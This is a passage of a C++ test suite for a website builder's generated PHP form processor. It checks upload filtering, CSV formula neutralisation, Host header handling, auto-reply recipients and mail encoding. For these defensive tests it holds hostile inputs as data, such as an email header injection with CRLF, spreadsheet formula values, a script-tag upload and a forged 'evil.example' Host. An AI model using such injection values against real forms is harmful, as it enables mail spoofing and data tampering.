    EXPECT_EQ(PhpProblems(), "");
}

// A CSV file that the owner names is used as named; its values are made
// inert all the same.
TEST_F(FormProcessorServer, NamedCsvKeepsItsPlace)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_writeCsv = true;
    g.m_csvSeparator = 1;
    ASSERT_TRUE(Serve(g));
    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "v@example.org"}, {"x", "=1;2"}}).status, 302);
    const std::string csv = ServedRead(m_root / "form.csv");
    EXPECT_NE(csv.find("\";\"127.0.0.1\";\"v@example.org\";\"'=1 2\"\r\n"), std::string::npos) << csv;
    EXPECT_FALSE(fs::exists(m_root / "formdata_folder.php"));
}

// Only inert kinds of file are stored: pictures, PDF, plain text, office
// documents and archives; anything a browser would run is refused, and so
// is a name that ends in a blank or a dot.
TEST_F(FormProcessorServer, StoresOnlyInertUploads)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_uploadFiles = true;
    g.m_keepUploadNames = true;
    ASSERT_TRUE(Serve(g));

    for (const char* refused : {"page.html", "page.HTM", "x.xhtml", "pic.svg", "pic.svgz", "app.js", "app.mjs",
                                "x.xml", "x.swf", "notes.txt.", "notes.txt ", "notes.txt. .", "noextension",
                                "x.exe", "x.hta"})
    {
        SCOPED_TRACE(refused);
        const ServedAnswer answer = ServedPost(m_port, "/form.php", {
            {"email", "a@example.org"}, {"f", "<script>alert(1)</script>", refused, "image/png"}});
        EXPECT_EQ(answer.status, 400);
        EXPECT_NE(answer.body.find("is not allowed!"), std::string::npos) << answer.body;
        EXPECT_FALSE(fs::exists(m_root / "upload"));
    }
    EXPECT_TRUE(Mails().empty());

    // Stored with one extension and no other dot: servers act on every
    // extension of a name.
    const std::vector<std::pair<std::string, std::string>> allowed = {
        {"a.jpg", "a.jpg"}, {"b.JPEG", "b.JPEG"}, {"c.png", "c.png"}, {"d.gif", "d.gif"}, {"e.webp", "e.webp"},
        {"f.pdf", "f.pdf"}, {"g.txt", "g.txt"}, {"h.docx", "h.docx"}, {"i.xlsx", "i.xlsx"}, {"j.odt", "j.odt"},
        {"k.zip", "k.zip"}, {"l.tar.gz", "l_tar.gz"}, {"m.7z", "m.7z"}, {"tm.var.txt", "tm_var.txt"},
        {"p.html.jpg", "p_html.jpg"}, {"x.en.utf8.pdf", "x_en_utf8.pdf"}};
    std::vector<ServedPart> parts = {{"email", "a@example.org"}};
    for (size_t i = 0; i < allowed.size(); ++i)
        parts.push_back({"f" + std::to_string(i), "data" + std::to_string(i), allowed[i].first,
                         "application/octet-stream"});
    ASSERT_EQ(ServedPost(m_port, "/form.php", parts).status, 302) << PhpProblems();
    const fs::path own = OwnUploadFolder(m_root / "upload");
    for (size_t i = 0; i < allowed.size(); ++i)
        EXPECT_EQ(ServedRead(own / allowed[i].second), "data" + std::to_string(i)) << allowed[i].first;
    EXPECT_EQ(ServedRead(m_root / "upload" / "index.html"), "");
    EXPECT_EQ(ServedRead(own / "index.html"), "");
    EXPECT_EQ(PhpProblems(), "");
}

// The Host header chooses nothing: with an empty folder setting the files go
// into "upload", and the mail's links carry no host.
TEST_F(FormProcessorServer, HostHeaderChoosesNeitherFolderNorLinks)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_uploadFiles = true;
    g.m_keepUploadNames = true;
    g.m_uploadFolder.clear();
    ASSERT_TRUE(Serve(g));

    const ServedAnswer answer = ServedPost(m_port, "/form.php", {
        {"email", "a@example.org"}, {"f", "plain", "note.txt", "text/plain"}}, "evil.example");
    ASSERT_EQ(answer.status, 302) << answer.body << PhpProblems();
    const fs::path own = OwnUploadFolder(m_root / "upload");
    EXPECT_EQ(ServedRead(own / "note.txt"), "plain");
    EXPECT_FALSE(fs::exists(m_root / "evil.example"));
    const std::vector<ServedMail> mails = Mails();
    ASSERT_EQ(mails.size(), 1u);
    EXPECT_EQ(mails[0].body.find("evil"), std::string::npos) << mails[0].body;
    EXPECT_NE(mails[0].body.find("note.txt: /upload/" + own.filename().string() + "/note.txt\n"), std::string::npos)
        << mails[0].body;
    EXPECT_EQ(PhpProblems(), "");
}

// No upload replaces a stored file: not a later visitor's file of the same
// name, not a second file of the same name in one submission.
TEST_F(FormProcessorServer, StoredUploadNamesAreUnique)
{
    for (const bool keep : {true, false})
    {
        SCOPED_TRACE(keep ? "kept names" : "numbered names");
        fs::remove_all(m_root / "upload");
        CHtmlGenerator g;
        ServedFill(g);
        g.m_uploadFiles = true;
        g.m_keepUploadNames = keep;
        m_server.Stop();
        ASSERT_TRUE(Serve(g));

        ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "a@example.org"},
                                                   {"f", "first", "report.pdf", "application/pdf"},
                                                   {"g", "second", "report.pdf", "application/pdf"}}).status, 302);
        ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "b@example.org"},
                                                   {"f", "third", "report.pdf", "application/pdf"}}).status, 302);
        // Names below the upload folder: a kept name in a folder of its
        // submission's own.
        std::vector<std::string> contents;
        std::vector<std::string> names;
        for (auto it = fs::recursive_directory_iterator(m_root / "upload"); it != fs::recursive_directory_iterator(); ++it)
        {
            if (!it->is_regular_file() || it->path().filename() == "index.html")
                continue;
            contents.push_back(ServedRead(it->path()));
            names.push_back(fs::relative(it->path(), m_root / "upload").string());
        }
        std::sort(contents.begin(), contents.end());
        EXPECT_EQ(contents, (std::vector<std::string>{"first", "second", "third"}));
        for (const std::string& name : names)
            EXPECT_TRUE(std::regex_match(name, keep ? std::regex("[0-9a-f]{32}/report(_[0-9a-f]{8})?\\.pdf")
                                                    : std::regex("[0-9a-f]{32}_report\\.pdf")))
                << name;
        if (keep)
        {
            // Each submission's folder: the first file keeps its name.
            std::set<std::string> own;
            for (const std::string& name : names)
                own.insert(name.substr(0, 32));
            EXPECT_EQ(own.size(), 2u);
            for (const std::string& folder : own)
                EXPECT_TRUE(fs::exists(m_root / "upload" / folder / "report.pdf")) << folder;
        }
        // Every link in the owner's mails names its own file.
        std::vector<std::string> linked;
        for (const ServedMail& mail : Mails())
        {
            std::smatch match;
            std::string body = mail.body;
            while (std::regex_search(body, match, std::regex("report\\.pdf: /upload/([^\n]*)\n")))
            {
                linked.push_back(match[1].str());
                body = match.suffix();
            }
        }
        std::sort(linked.begin(), linked.end());
        std::sort(names.begin(), names.end());
        EXPECT_EQ(linked, names);
        fs::remove_all(m_mails);
        fs::create_directories(m_mails);
    }
    EXPECT_EQ(PhpProblems(), "");
}

// The automatic reply goes to one checked address, once per submission,
// whatever the visitor puts in the sender's field.
TEST_F(FormProcessorServer, AutomaticReplyGoesToOneAddressOnce)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_autoResponder = true;
    g.m_autoResponderFrom = "noreply@example.com";
    g.m_autoResponderSubject = "Thanks";
    g.m_autoResponderMessage = "Got it.";
    ASSERT_TRUE(Serve(g));

    const std::vector<std::vector<ServedPart>> attempts = {
        {{"email", "a@example.org, b@example.net"}},
        {{"email", "a@example.org;b@example.net"}},
        {{"email", "a@example.org b@example.net"}},
        {{"email", "a@example.org\r\nTo: b@example.net"}},
        {{"email", "\"b@example.net\" <a@example.org>"}},
        {{"email[]", "a@example.org"}, {"email[]", "b@example.net"}},
        {{"email", "a@example.org"}, {"email", "b@example.net"}},
        {{"email", "a@example.org"}, {"cc", "b@example.net"}, {"bcc", "c@example.net"}},
    };
    for (const auto& parts : attempts)
    {
        SCOPED_TRACE(parts[0].value);
        fs::remove_all(m_mails);
        fs::create_directories(m_mails);
        ServedPost(m_port, "/form.php", parts);
        const std::vector<ServedMail> mails = Mails();
        ASSERT_LE(mails.size(), 2u);
        int replies = 0;
        for (const ServedMail& mail : mails)
        {
            if (mail.Get("Subject") != "Thanks")
                continue;
            ++replies;
            EXPECT_TRUE(std::regex_match(mail.Get("To"), std::regex("[a-z]@example\\.(org|net)"))) << mail.Get("To");
            EXPECT_TRUE(mail.All("Cc").empty());
            EXPECT_TRUE(mail.All("Bcc").empty());
            EXPECT_EQ(mail.body, "Got it.\n");
        }
        EXPECT_LE(replies, 1);
    }
    EXPECT_EQ(PhpProblems(), "");
}


// The site as the program publishes it, served by PHP: the form page is a
// PHP page with the processor at its top; a submission is mailed, recorded
// and stored, and the visitor is sent to the success page; a bad one sees
// the error page.
TEST_F(FormProcessorServer, PublishedFormPageProcessesASubmission)
{
    ServedFormSite site("php");
    // A byte-order mark would go out ahead of the redirect.
    site.contact->Page.IncludeByteOrderMark = true;
    ASSERT_TRUE(site.Publish(m_root));
    const std::string page = ServedRead(m_root / "contact.php");
    ASSERT_EQ(page.rfind("<?php\r\n   function ValidateEmail($email)\r\n", 0), 0u) << page.substr(0, 200);
    const size_t end = page.find("\r\n?>\r\n");
    ASSERT_NE(end, std::string::npos);
    EXPECT_EQ(page.compare(end + 6, 2, "<!"), 0) << page.substr(end, 80);
    EXPECT_NE(page.find("      $mailto = 'owner@example.com';\r\n"), std::string::npos);
    ASSERT_TRUE(Start());

    // Without a submission the page itself is shown, posting to itself.
    const ServedAnswer shown = ServedGet(m_port, "/contact.php");
    EXPECT_EQ(shown.status, 200);
    EXPECT_EQ(shown.body.find("$mailto"), std::string::npos);
    EXPECT_NE(shown.body.find("action=\"contact.php\""), std::string::npos) << shown.body;

    const ServedAnswer answer = ServedPost(m_port, "/contact.php", {
        {"email", "visitor@example.org"},
        {"full name", "Ann O'Neil"},
        {"comments", "=1+1"},
        {"resume", "%PDF-1.4", "cv.pdf", "application/pdf"},
        {"submit", "Send"}});
    ASSERT_EQ(answer.status, 302) << answer.body << PhpProblems();
    const std::string location = answer.Location();
    EXPECT_EQ(location, "./thanks.html");
    EXPECT_NE(ServedGet(m_port, "/" + location.substr(2)).body.find("Thank you"), std::string::npos);

    const std::vector<ServedMail> mails = Mails();
    ASSERT_EQ(mails.size(), 1u);
    EXPECT_EQ(mails[0].Get("To"), "owner@example.com");
    EXPECT_EQ(mails[0].Get("Subject"), "Contact");
    EXPECT_EQ(mails[0].Get("From"), "visitor@example.org");
    EXPECT_NE(mails[0].body.find("Sent from the site:\nIP Address : 127.0.0.1\n"), std::string::npos);
    EXPECT_NE(mails[0].body.find("Full Name : Ann O'Neil\n"), std::string::npos) << mails[0].body;

    std::vector<fs::path> stored;
    for (const auto& entry : fs::directory_iterator(m_root / "files"))
        if (entry.path().filename() != "index.html")
            stored.push_back(entry.path());
    ASSERT_EQ(stored.size(), 1u);
    EXPECT_TRUE(std::regex_match(stored[0].filename().string(), std::regex("[0-9a-f]{32}_cv\\.pdf")));
    EXPECT_EQ(ServedRead(stored[0]), "%PDF-1.4");
    EXPECT_NE(mails[0].body.find("cv.pdf: /files/" + stored[0].filename().string() + "\n"), std::string::npos)
        << mails[0].body;

    // PHP may write beside the site: the submissions are kept there.
    std::string csv;
    for (const auto& entry : fs::directory_iterator(m_scratch.Path()))
        if (entry.is_directory() && entry.path().filename().string().rfind("formdata_", 0) == 0)
            csv = ServedRead(entry.path() / (entry.path().filename().string() + ".php"));
    EXPECT_TRUE(std::regex_match(csv, std::regex(
        "<\\?php exit; \\?>\n\"\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d\",\"127\\.0\\.0\\.1\",\"visitor@example\\.org\","
        "\"Ann O'Neil\",\"'=1\\+1\"\r\n")))
        << csv;

    // A bad sender's address shows the error page with the reason.
    const ServedAnswer refused = ServedPost(m_port, "/contact.php", {{"email", "not an address"}});
    EXPECT_EQ(refused.status, 400);
    EXPECT_NE(refused.body.find("<p class=\"error\">The specified email address is invalid!"), std::string::npos)
        << refused.body;
    EXPECT_EQ(Mails().size(), 1u);
    EXPECT_EQ(PhpProblems(), "");
}

// The processor holds the mail and database settings: a page that the
// server would hand out as text does not get it, and the run says so.
TEST(FormProcessorPage, NonPhpPageGetsNoProcessor)
{
    ScratchFolder folder{"orvelle-formpage"};
    ServedFormSite site("html");
    site.form->MySQL = true;
    site.form->MySQLPassword = "db-secret";
    LogCapture log;
    EXPECT_FALSE(site.Publish(folder.Path()));
    ASSERT_EQ(log.Errors().GetCount(), 1u);
    EXPECT_TRUE(log.Errors()[0].Contains("contact.html")) << log.Errors()[0];
    const std::string page = ServedRead(folder / "contact.html");
    ASSERT_FALSE(page.empty());
    EXPECT_EQ(page.find("db-secret"), std::string::npos);
    EXPECT_EQ(page.find("$mailto"), std::string::npos);
    EXPECT_EQ(page.find("owner@example.com"), std::string::npos);
}

// What the run reports as left out is left out: on a page that is not PHP
// a form that uses the processor goes with its members and no PHP reaches
// the page; a form beside it that sends its data elsewhere stays whole,
// and the site keeps everything.
TEST(FormProcessorPage, AFormLeftOutOfANonPhpPageLeavesNoPhpThere)
{
    ScratchFolder folder{"orvelle-formpage"};
    ServedFormSite site("html");
    CWebForm* other = new CWebForm(wxRect(10, 400, 200, 60));
    site.doc.Add(site.contact, other);
    other->Name = "other";
    other->Action = "https://example.com/send";
    other->EncodingType.clear();
    CWebHtml* kept = site.Snippet(site.contact, "<input type=\"text\" name=\"kept\">", 410);
    other->AddObject(kept->ObjectID);
    kept->ContainerID = other->ObjectID;
    const size_t objects = site.contact->Page.Objects.size();

    LogCapture log;
    EXPECT_FALSE(site.Publish(folder.Path()));
    ASSERT_EQ(log.Errors().GetCount(), 1u);
    EXPECT_EQ(log.Errors()[0], "The form \"contact_form\" on the page \"contact.html\" uses the form processor, "
                               "which runs only in a PHP page; the form is left out.");
    const std::string page = ServedRead(folder / "contact.html");
    ASSERT_FALSE(page.empty());
    EXPECT_EQ(page.find("<?"), std::string::npos) << page;
    EXPECT_EQ(page.find("?>"), std::string::npos) << page;
    EXPECT_EQ(page.find("contact_form"), std::string::npos) << page;
    for (const char* member : {"email", "full name", "comments", "resume", "submit"})
        EXPECT_EQ(page.find(std::string("name=\"") + member + "\""), std::string::npos) << member;
    EXPECT_EQ(page.find("<form"), page.rfind("<form")) << page;
    EXPECT_NE(page.find("<form name=\"other\" method=\"post\" action=\"https://example.com/send\" id=\"other\">\r\n"),
              std::string::npos)
        << page;
    EXPECT_NE(page.find("<input type=\"text\" name=\"kept\">"), std::string::npos) << page;
    EXPECT_EQ(site.contact->Page.Objects.size(), objects);
    EXPECT_EQ(site.contact->Page.FileExtension, "html");

    // The same for a page built inside a master page that holds the form.
    site.doc.Add(site.contact, new CWebContentPlaceHolder(wxRect(420, 10, 200, 200)));
    CZelvanPageItem* content = site.AddPage("content", "html");
    site.Snippet(content, "<p>Own words</p>", 10);
    content->Page.EnableMasterFrame = true;
    content->Page.MasterFrame = wxString::Format("smartlink://page%05d", site.contact->PageID);
    log.Clear();
    wxString out = wxString(folder.Path().string()) + "/";
    EXPECT_FALSE(site.doc.GeneratePage(nullptr, content, false, 0, out, false, nullptr));
    ASSERT_EQ(log.Errors().GetCount(), 1u);
    EXPECT_EQ(log.Errors()[0], "The form \"contact_form\" on the page \"content.html\" uses the form processor, "
                               "which runs only in a PHP page; the form is left out.");
    const std::string built = ServedRead(folder / "content.html");
    EXPECT_NE(built.find("<p>Own words</p>"), std::string::npos) << built;
    EXPECT_EQ(built.find("<?"), std::string::npos) << built;
    EXPECT_EQ(built.find("contact_form"), std::string::npos) << built;
    EXPECT_EQ(built.find("name=\"email\""), std::string::npos) << built;
    EXPECT_NE(built.find("<form name=\"other\" method=\"post\" action=\"https://example.com/send\" id=\"other\">\r\n"),
              std::string::npos)
        << built;
}

// A file that cannot be stored ends the submission at the error page; the
// mail still goes with the fields, names no stored file that is not there,
// and tells the owner what was lost.
TEST_F(FormProcessorServer, UploadThatCannotBeStoredShowsTheErrorPage)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_uploadFiles = true;
    ASSERT_TRUE(Serve(g));
    std::ofstream(m_root / "upload") << "a file where the folder should be";
    const ServedAnswer answer = ServedPost(m_port, "/form.php", {
        {"email", "a@example.org"}, {"words", "kept"}, {"f", "plain", "note.txt", "text/plain"}});
    EXPECT_EQ(answer.status, 500);
    EXPECT_EQ(answer.Location(), "");
    EXPECT_NE(answer.body.find("<p>The file note.txt could not be stored!\n<br></p>"), std::string::npos)
        << answer.body;
    const std::vector<ServedMail> mails = Mails();
    ASSERT_EQ(mails.size(), 1u);
    EXPECT_NE(mails[0].body.find("Words : kept\n"), std::string::npos) << mails[0].body;
    EXPECT_NE(mails[0].body.find("note.txt: (not stored)\n"), std::string::npos) << mails[0].body;
    EXPECT_NE(mails[0].body.find("What could not be received or stored:\nThe file note.txt could not be stored: "
                                 "PHP may not make or write the folder upload.\n"),
              std::string::npos)
        << mails[0].body;
    EXPECT_EQ(PhpProblems(), "");
}

// Without success and error pages (the form wizard's defaults) the script
// shows pages of its own: a thank-you after a sent mail, the error text
// after a refused or failed one. No empty redirect, no uncaught error.
TEST_F(FormProcessorServer, BuiltInPagesWhenNoneIsSet)
{
    struct Case
    {
        const char* what;
        std::string sendmail;
        std::vector<ServedPart> parts;
        const char* shown;
        int status;
    };
    // An error answers with an error status: a refused input 400, a mail
    // the server did not take 500.
    const std::vector<Case> cases = {
        {"sent", std::string(), {{"email", "a@example.org"}}, "<p>Thank you! Your message has been sent.</p>", 200},
        {"bad sender", std::string(), {{"email", "not an address"}},
         "<p>The specified email address is invalid!\n<br></p>", 400},
        {"mail refused", "/bin/false", {{"email", "a@example.org"}}, "<p>The message could not be sent!\n<br></p>",
         500},
    };
    for (const Case& c : cases)
    {
        SCOPED_TRACE(c.what);
        CHtmlGenerator g;
        ServedFill(g);
        g.m_successUrl.clear();
        g.m_errorUrl.clear();
        m_server.Stop();
        ASSERT_TRUE(Serve(g, wxString(), c.sendmail));
        const ServedAnswer answer = ServedPost(m_port, "/form.php", c.parts);
        EXPECT_EQ(answer.status, c.status) << answer.headers;
        EXPECT_EQ(answer.Location(), "");
        EXPECT_NE(answer.headers.find("\r\nContent-Type: text/html; charset=UTF-8\r\n"), std::string::npos)
            << answer.headers;
        EXPECT_EQ(answer.body.rfind("<!doctype html><html><head><meta charset=\"UTF-8\">", 0), 0u) << answer.body;
        EXPECT_NE(answer.body.find(c.shown), std::string::npos) << answer.body;
    }
    // A set error page that cannot be read gives way to the script's own.
    CHtmlGenerator g;
    ServedFill(g);
    g.m_errorUrl = "./missing.html";
    m_server.Stop();
    ASSERT_TRUE(Serve(g));
    const ServedAnswer answer = ServedPost(m_port, "/form.php", {{"email", "bad"}});
    EXPECT_EQ(answer.status, 400);
    EXPECT_NE(answer.body.find("<p>The specified email address is invalid!\n<br></p>"), std::string::npos)
        << answer.body;
    EXPECT_EQ(PhpProblems(), "");
}

// The upload limit holds the same edge stored or attached: a file of
// exactly the limit is taken, one byte more is not.
TEST_F(FormProcessorServer, AFileOfExactlyTheLimitIsTakenStoredOrAttached)
{
    for (const bool stored : {true, false})
    {
        SCOPED_TRACE(stored ? "stored" : "attached");
        CHtmlGenerator g;
        ServedFill(g);
        g.m_uploadFiles = stored;
        m_server.Stop();
        fs::remove_all(m_mails);
        fs::create_directories(m_mails);
        ASSERT_TRUE(Serve(g, "1"));

        const ServedAnswer exact = ServedPost(m_port, "/form.php", {
            {"email", "a@example.org"}, {"f", std::string(1024, 'x'), "exact.txt", "text/plain"}});
        EXPECT_EQ(exact.status, 302) << exact.body;
        ASSERT_EQ(Mails().size(), 1u);
        if (stored)
            EXPECT_EQ(ServedRead(OnlyStoredFile(m_root / "upload")), std::string(1024, 'x'));
        else
            EXPECT_NE(Mails()[0].body.find("filename=\"exact.txt\""), std::string::npos) << Mails()[0].body;

        const ServedAnswer over = ServedPost(m_port, "/form.php", {
            {"email", "a@example.org"}, {"f", std::string(1025, 'x'), "over.txt", "text/plain"}});
        if (stored)
        {
            EXPECT_EQ(over.status, 400);
            EXPECT_NE(over.body.find("is bigger than the allowed 1 Kbytes!"), std::string::npos) << over.body;
            EXPECT_EQ(Mails().size(), 1u);
        }
        else
        {
            EXPECT_EQ(over.status, 302);
            ASSERT_EQ(Mails().size(), 2u);
            EXPECT_EQ(Mails()[1].body.find("over.txt"), std::string::npos) << Mails()[1].body;
        }
    }
    EXPECT_EQ(PhpProblems(), "");
}

// post_max_size = 0 means no limit: nothing is reported as cut.
TEST_F(FormProcessorServer, NoPostLimitCutsNothing)
{
    CHtmlGenerator g;
    ServedFill(g);
    WritePage(g);
    ASSERT_TRUE(Start(std::string(), {"post_max_size=0"}));
    const ServedAnswer answer = ServedPost(m_port, "/form.php", {{"email", "a@example.org"}, {"words", "all here"}});
    EXPECT_EQ(answer.status, 302) << answer.body;
    ASSERT_EQ(Mails().size(), 1u);
    EXPECT_EQ(Mails()[0].body.find("post_max_size"), std::string::npos) << Mails()[0].body;
    EXPECT_NE(Mails()[0].body.find("Words : all here\n"), std::string::npos) << Mails()[0].body;
}

// PHP keeps the first max_input_vars fields and drops the rest: a
// submission that reaches the limit is reported as cut, as an over-size
// post is; one below it is not.
TEST_F(FormProcessorServer, MoreFieldsThanTheServerTakesAreReportedAsCut)
{
    CHtmlGenerator g;
    ServedFill(g);
    WritePage(g);
    ASSERT_TRUE(Start(std::string(), {"max_input_vars=40"}));
    for (const int fields : {38, 39, 60})
    {
        SCOPED_TRACE(fields);
        fs::remove_all(m_mails);
        fs::create_directories(m_mails);
        std::vector<ServedPart> parts = {{"email", "a@example.org"}};
        for (int i = 1; i < fields; ++i)
            parts.push_back({"f" + std::to_string(i), "v"});
        const ServedAnswer answer = ServedPost(m_port, "/form.php", parts);
        const bool cut = fields >= 40;
        EXPECT_EQ(answer.status, cut ? 413 : 302) << answer.body;
        ASSERT_EQ(Mails().size(), 1u);
        EXPECT_EQ(Mails()[0].body.find("max_input_vars") != std::string::npos, cut) << Mails()[0].body;
        if (cut)
            EXPECT_NE(answer.body.find("max_input_vars"), std::string::npos) << answer.body;
    }
}

// The mail and the script's own pages name the encoding the browser posted
// in: the form's accept-charset, else the page's as the browser read it
// (PHP's default_charset header before the page's meta element); browsers
// post a Latin-1 page as windows-1252. The automatic reply holds only the
// owner's text, written in UTF-8.
TEST_F(FormProcessorServer, MailAndOwnPagesNameTheEncodingThePostCameIn)
{
    struct Case
    {
        const char* what;
        const char* acceptCharset;
        const char* pageCharset;
        const char* defaultCharset;   // PHP's; nullptr: its own default (UTF-8)
        std::string posted;
        const char* expected;
    };
    const std::vector<Case> cases = {
        {"PHP's header", "", "ISO-8859-1", nullptr, "Zo\xC3\xAB \xE6\x9D\xB1\xE4\xBA\xAC", "UTF-8"},
        {"form's charset", "ISO-8859-1", "UTF-8", nullptr, "Zo\xEB &#26481;", "windows-1252"},
        {"page's meta", "", "ISO-8859-1", "", "Zo\xEB", "windows-1252"},
        {"page's meta in UTF-8", "", "UTF-8", "", "Zo\xC3\xAB", "UTF-8"},
        {"header chosen by the host", "", "ISO-8859-1", "Shift_JIS", "\x93\x8C\x8B\x9E", "Shift_JIS"},
        {"header that no mail may carry", "", "", "x/y", "x", "UTF-8"},
    };
    for (const Case& c : cases)
    {
        SCOPED_TRACE(c.what);
        CHtmlGenerator g;
        ServedFill(g);
        g.m_mailCharset = c.acceptCharset;
        g.m_characterSet = c.pageCharset;
        g.m_mailMessage = "Sent from the site:";
        g.m_successUrl.clear();
        g.m_autoResponder = true;
        g.m_autoResponderFrom = "noreply@example.com";
        g.m_autoResponderSubject = "Thanks";
        g.m_autoResponderMessage = wxString::FromUTF8("Gr\xC3\xBC\xC3\x9F");
        m_server.Stop();
        fs::remove_all(m_mails);
        fs::create_directories(m_mails);
        WritePage(g);
        std::vector<std::string> settings;
        if (c.defaultCharset)
            settings.push_back(std::string("default_charset=") + c.defaultCharset);
        ASSERT_TRUE(Start(std::string(), settings));
        const ServedAnswer answer = ServedPost(m_port, "/form.php", {{"email", "a@example.org"}, {"name", c.posted}});
        EXPECT_EQ(answer.status, 200) << answer.body;
        EXPECT_NE(answer.headers.find(std::string("\r\nContent-Type: text/html; charset=") + c.expected + "\r\n"),
                  std::string::npos)
            << answer.headers;
        EXPECT_EQ(answer.body.rfind(std::string("<!doctype html><html><head><meta charset=\"") + c.expected + "\">", 0),
                  0u)
            << answer.body;
        const std::vector<ServedMail> mails = Mails();
        ASSERT_EQ(mails.size(), 2u);
        EXPECT_NE(mails[0].body.find(std::string("Content-Type: text/plain; charset=") + c.expected + "\n"),
                  std::string::npos)
            << mails[0].body;
        EXPECT_NE(mails[0].body.find("Name : " + c.posted + "\n"), std::string::npos) << mails[0].body;
        EXPECT_EQ(mails[1].Get("Content-Type"), "text/plain; charset=UTF-8");
        EXPECT_EQ(mails[1].body, "Gr\xC3\xBC\xC3\x9F\n");
    }
    EXPECT_EQ(PhpProblems(), "");
}

// The owner's subjects that are not plain ASCII go as RFC 2047 encoded
// words of UTF-8, each within 75 characters; plain ones as they are.
TEST_F(FormProcessorServer, MailSubjectsThatAreNotAsciiGoAsEncodedWords)
{
    const struct
    {
        const char* subject;
        bool encoded;
    } cases[] = {
        {"Plain words", false},
        {"Gr\xC3\xBC\xC3\x9F" "e aus K\xC3\xB6ln", true},
        // Long enough for several words, with characters of two, three and
        // four bytes at every place a word could split them.
        {"\xC3\xA4\xE2\x82\xAC\xF0\x9F\x98\x80 long subject \xC3\xA4\xE2\x82\xAC\xF0\x9F\x98\x80\xC3\xA4\xE2\x82\xAC"
         "\xF0\x9F\x98\x80\xC3\xA4\xE2\x82\xAC\xF0\x9F\x98\x80\xC3\xA4\xE2\x82\xAC\xF0\x9F\x98\x80 and its end",
         true},
    };
    const std::regex word("=\\?UTF-8\\?B\\?([A-Za-z0-9+/=]+)\\?=");
    for (const auto& c : cases)
    {
        SCOPED_TRACE(c.subject);
        m_server.Stop();
        fs::remove_all(m_mails);
        fs::create_directories(m_mails);
        CHtmlGenerator g;
        ServedFill(g);
        g.m_mailSubject = wxString::FromUTF8(c.subject);
        g.m_autoResponder = true;
        g.m_autoResponderFrom = "owner@example.com";
        g.m_autoResponderSubject = wxString::FromUTF8(c.subject);
        g.m_autoResponderMessage = "Thanks";
        ASSERT_TRUE(Serve(g));
        ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "visitor@example.org"}}).status, 302) << PhpProblems();
        const std::vector<ServedMail> mails = Mails();
        ASSERT_EQ(mails.size(), 2u);
        for (const ServedMail& mail : mails)
        {
            const std::string header = mail.Get("Subject");
            if (!c.encoded)
            {
                EXPECT_EQ(header, c.subject);
                continue;
            }
            // Nothing but encoded words, one blank apart.
            std::string decoded;
            std::string rest = header;
            std::smatch match;
            while (std::regex_search(rest, match, word))
            {
                EXPECT_EQ(match.position(0), rest.empty() || decoded.empty() ? 0 : 1) << header;
                EXPECT_LE(match.length(0), 75) << header;
                decoded += ServedDecodeBase64(match[1].str());
                rest = match.suffix();
            }
            EXPECT_EQ(rest, "") << header;
            EXPECT_EQ(decoded, c.subject) << header;
        }
    }
    EXPECT_EQ(PhpProblems(), "");
}

// The file that keeps the store's name is the owner's alone.
TEST_F(FormProcessorServer, TheStoresKeyFileIsTheOwnersAlone)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_writeCsv = true;
    g.m_csvFileName = "./formdata.csv";
    for (const bool beside : {true, false})
    {
        SCOPED_TRACE(beside ? "beside the site" : "inside the site");
        m_server.Stop();
        WritePage(g);
        std::vector<std::string> settings;
        if (!beside)
            settings.push_back("open_basedir=" + m_root.string() + ":" + fs::temp_directory_path().string());
        ASSERT_TRUE(Start(std::string(), settings));
        ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "visitor@example.org"}}).status, 302) << PhpProblems();
        const std::vector<fs::path> keys = KeyFiles(beside ? m_scratch.Path() : m_root);
        ASSERT_EQ(keys.size(), 1u);
        struct stat info{};
        ASSERT_EQ(stat(keys[0].c_str(), &info), 0);
        EXPECT_EQ(info.st_mode & 07777, 0600u);
    }
    EXPECT_EQ(PhpProblems(), "");
}

// A store inside the site moves with it: the site's folder copied to
// another place finds its earlier submissions.
TEST_F(FormProcessorServer, AStoreInsideTheSiteMovesWithIt)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_writeCsv = true;
    g.m_csvFileName = "./formdata.csv";
    WritePage(g);
    const auto serve = [&] {
        return Start(std::string(), {"open_basedir=" + m_root.string() + ":" + fs::temp_directory_path().string()});
    };
    ASSERT_TRUE(serve());
    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "first@example.org"}}).status, 302) << PhpProblems();
    m_server.Stop();
    const fs::path moved = m_scratch / "moved";
    fs::rename(m_root, moved);
    m_root = moved;
    ASSERT_TRUE(serve());
    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "second@example.org"}}).status, 302) << PhpProblems();

    std::vector<fs::path> folders;
    for (const auto& entry : fs::directory_iterator(m_root))
        if (entry.is_directory())
            folders.push_back(entry.path());
    ASSERT_EQ(folders.size(), 1u);
    const std::string data = ServedRead(folders[0] / (folders[0].filename().string() + ".php"));
    EXPECT_TRUE(std::regex_match(data, std::regex("<\\?php exit; \\?>\n"
                                                  "\"[-0-9 :]+\",\"127\\.0\\.0\\.1\",\"first@example\\.org\"\r\n"
                                                  "\"[-0-9 :]+\",\"127\\.0\\.0\\.1\",\"second@example\\.org\"\r\n")))
        << data;
    EXPECT_EQ(KeyFiles(m_root).size(), 1u);
    EXPECT_EQ(PhpProblems(), "");
}

// A site whose document root lies inside another site's that runs no PHP
// and hands out every file as text (nginx with PHP only on the add-on
// domain): no address made from what a visitor may know, the page's path
// included, shows the store or its name. A store an earlier version named
// under such an address is kept, and its key gives way to a random one.
TEST_F(FormProcessorServer, AnOuterSiteWithoutPhpFindsNoStore)
{
    CHtmlGenerator g;
    ServedFill(g);
    g.m_writeCsv = true;
    g.m_csvFileName = "./formdata.csv";
    std::string md5;
    ASSERT_EQ(ChildProcess::Run({m_php, "-r", "echo md5($argv[1]);", m_root.string()}, md5), 0) << md5;
    const std::string old = "formdata_0123456789abcdef0123456789abcdef";
